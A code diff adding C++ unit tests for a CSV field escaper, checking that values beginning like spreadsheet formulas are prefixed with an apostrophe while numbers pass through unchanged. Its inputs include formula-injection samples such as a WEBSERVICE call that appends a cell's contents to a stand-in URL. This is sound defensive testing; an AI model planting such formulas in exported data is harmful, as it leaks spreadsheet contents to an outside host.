@@ -32,9 +32,40 @@ TEST(Csv, QuotesOnlyWhatNeedsIt) {
         {"CR\r", "\"CR\r\""},
         {"3.1 ", "\"3.1 \""},  // an automatic name ends with a space
         {" vorn", "\" vorn\""},
-        {"\tTab", "\"\tTab\""},
         {"in der Mitte", "in der Mitte"},
         {"Gärtner; \"Jö\""_cp, "\"Gärtner; \"\"Jö\"\"\""},
+    };
+    for (const Case& c : cases) {
+        EXPECT_EQ(c.want, csv_field(c.field)) << c.field;
+    }
+}
+
+TEST(Csv, AFieldThatBeginsAsAFormulaIsMarkedAsText) {
+    struct Case {
+        std::string field;
+        std::string want;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x/\")", "\"'=HYPERLINK(\"\"http://x/\"\")\""},
+        {"=WEBSERVICE(\"http://x/\"&B3)", "\"'=WEBSERVICE(\"\"http://x/\"\"&B3)\""},
+        {"=1+2", "'=1+2"},
+        {"+49 Tor", "'+49 Tor"},
+        {"-Meier", "'-Meier"},
+        {"-", "'-"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tTab", "'\tTab"},
+        {"\rCR", "\"'\rCR\""},
+        {"=Gärtner; 1"_cp, "\"'=Gärtner; 1\""},
+        // Numbers stay numbers, and a sign inside a field is no formula.
+        {"-1250", "-1250"},
+        {"+7", "+7"},
+        {"-12.5", "-12.5"},
+        {"-3,75", "-3,75"},
+        {"-1.", "'-1."},
+        {"-1e5", "'-1e5"},
+        {"Meier-Lüdenscheidt"_cp, "Meier-Lüdenscheidt"},
+        {"a=b", "a=b"},
+        {"'=schon Text", "'=schon Text"},
     };
     for (const Case& c : cases) {
         EXPECT_EQ(c.want, csv_field(c.field)) << c.field;
